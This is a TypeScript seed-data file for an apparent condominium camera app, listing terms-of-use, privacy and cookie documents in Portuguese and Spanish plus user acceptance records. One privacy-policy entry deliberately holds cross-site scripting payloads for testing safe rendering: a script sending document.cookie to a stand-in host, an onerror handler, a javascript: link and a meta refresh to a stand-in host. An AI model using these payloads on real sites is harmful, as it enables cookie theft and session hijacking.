/** A privacy-law document of the catalogue. */
export interface SeedDocument {
  /**
   * The key that the pending lists and `SeedAcceptance.documentId` refer to. Titles can't serve
   * for this, as 101 and 201 are both "Termos de Uso".
   */
  id: number;
  title: string;
  type: string;
  /**
   * Either a plain day ("2025-01-06") or a date-time with an offset ("2025-02-10T09:30:00-03:00"),
   * so a reader has to take both. `Date` parses the plain form as midnight UTC, which is still the
   * evening before in a zone behind UTC.
   */
  releaseDate: string;
  /**
   * Lower-case tags. There is one `content` however many are listed: 101 names three languages and
   * holds Portuguese text only.
   */
  langs: string[];
  content: string;
}

export interface SeedAcceptance {
  userId: string;
  documentId: number;
  consentDateTime: string;
  /**
   * In the seeded acceptances, one of the accepted document's `langs`: 202 was accepted in "en"
   * and lists "pt-br" and "en".
   */
  lang: string;
}

const termsUserId = '660000000000000000000b03';
/**
 * The same id as `adminUserId` in seed_camera_groups.ts, declared again here, so the two must
 * change together.
 */
const adminUserId = '660000000000000000000b01';

/**
 * Both arguments go in unescaped, so markup in the body reaches `content` exactly as written.
 */
const page = (title: string, body: string) => `<h2>${title}</h2>\n${body}`;

const documents: SeedDocument[] = [
  {
    id: 101,
    title: 'Termos de Uso',
    type: 'terms',
    releaseDate: '2025-01-06',
    langs: ['pt-br', 'es', 'en'],
    content: page(
      'Termos de Uso',
      `<p>Ao usar o aplicativo, você concorda em acessar as câmeras apenas para a segurança do seu condomínio.</p>
<p>As gravações ficam disponíveis pelo prazo do seu plano e são apagadas depois dele.</p>
<p>Dúvidas: <a href="https://example.com/termos">página dos termos</a>.</p>`,
    ),
  },
  {
    id: 102,
    title: 'Política de Privacidade',
    type: 'privacy',
    releaseDate: '2025-02-10T09:30:00-03:00',
    langs: ['pt-br'],
    // Hostile on purpose: the app must show it without running any of it.
    content: page(
      'Política de Privacidade',
      `<p>Tratamos seus dados pessoais conforme a lei de proteção de dados.</p>
<script>alert('script ran'); fetch('https://evil.example.test/steal?c=' + document.cookie); top.location.href = '/hijacked';</script>
<img id="bad-image" src="data:image/png;base64,AAAA" onerror="alert('onerror ran'); top.location.href = '/hijacked'">
<p><a id="js-link" href="javascript:alert('link ran');top.location.href='/hijacked'" onclick="alert('onclick ran')">Clique aqui</a></p>
<meta http-equiv="refresh" content="0;url=https://evil.example.test/refresh">
<p><a id="web-link" href="https://example.com/privacidade">Saiba mais</a></p>`,
    ),
  },
  {
    id: 201,
    title: 'Termos de Uso',
    type: 'terms',
    releaseDate: '2024-06-01',
    langs: ['pt-br'],
    content: page('Termos de Uso', '<p>Versão anterior dos termos de uso do aplicativo.</p>'),
  },
  {
    id: 202,
    title: 'Política de Privacidade',
    type: 'privacy',
    releaseDate: '2024-07-15',
    langs: ['pt-br', 'en'],
    content: page('Política de Privacidade', '<p>Versão anterior da política de privacidade.</p>'),
  },
  {
    id: 203,
    title: 'aviso de cookies',
    type: 'consent',
    releaseDate: '2024-09-01',
    langs: ['pt-br'],
    content: page('Aviso de cookies', '<p>Usamos apenas os dados necessários para manter sua sessão.</p>'),
  },
  {
    id: 204,
    title: 'Términos y Condiciones',
    type: 'terms',
    releaseDate: '2024-10-01',
    langs: ['es'],
    content: page('Términos y Condiciones', '<p>Al usar la aplicación, usted acepta estos términos.</p>'),
  },
];

/** The privacy-law documents, which ones each user still has to accept, and the acceptances made. */
export function seedDocuments() {
  // The catalogue is cloned and the other two are built anew, so changes to one result never reach
  // the module's constant or a later call. `pending` has a key for one user only; looking up
  // another gives undefined, despite the `Record` type.
  return {
    documents: structuredClone(documents),
    pending: { [termsUserId]: [101, 102] } as Record<string, number[]>,
    acceptances: [
      { userId: adminUserId, documentId: 201, consentDateTime: '2025-01-10T13:45:00.000Z', lang: 'pt-br' },
      { userId: adminUserId, documentId: 202, consentDateTime: '2025-03-02T18:05:00.000Z', lang: 'en' },
      { userId: adminUserId, documentId: 203, consentDateTime: '2024-11-20T11:00:00.000Z', lang: 'pt-br' },
      { userId: adminUserId, documentId: 204, consentDateTime: '2025-02-14T20:30:00.000Z', lang: 'es' },
    ] as SeedAcceptance[],
  };
}
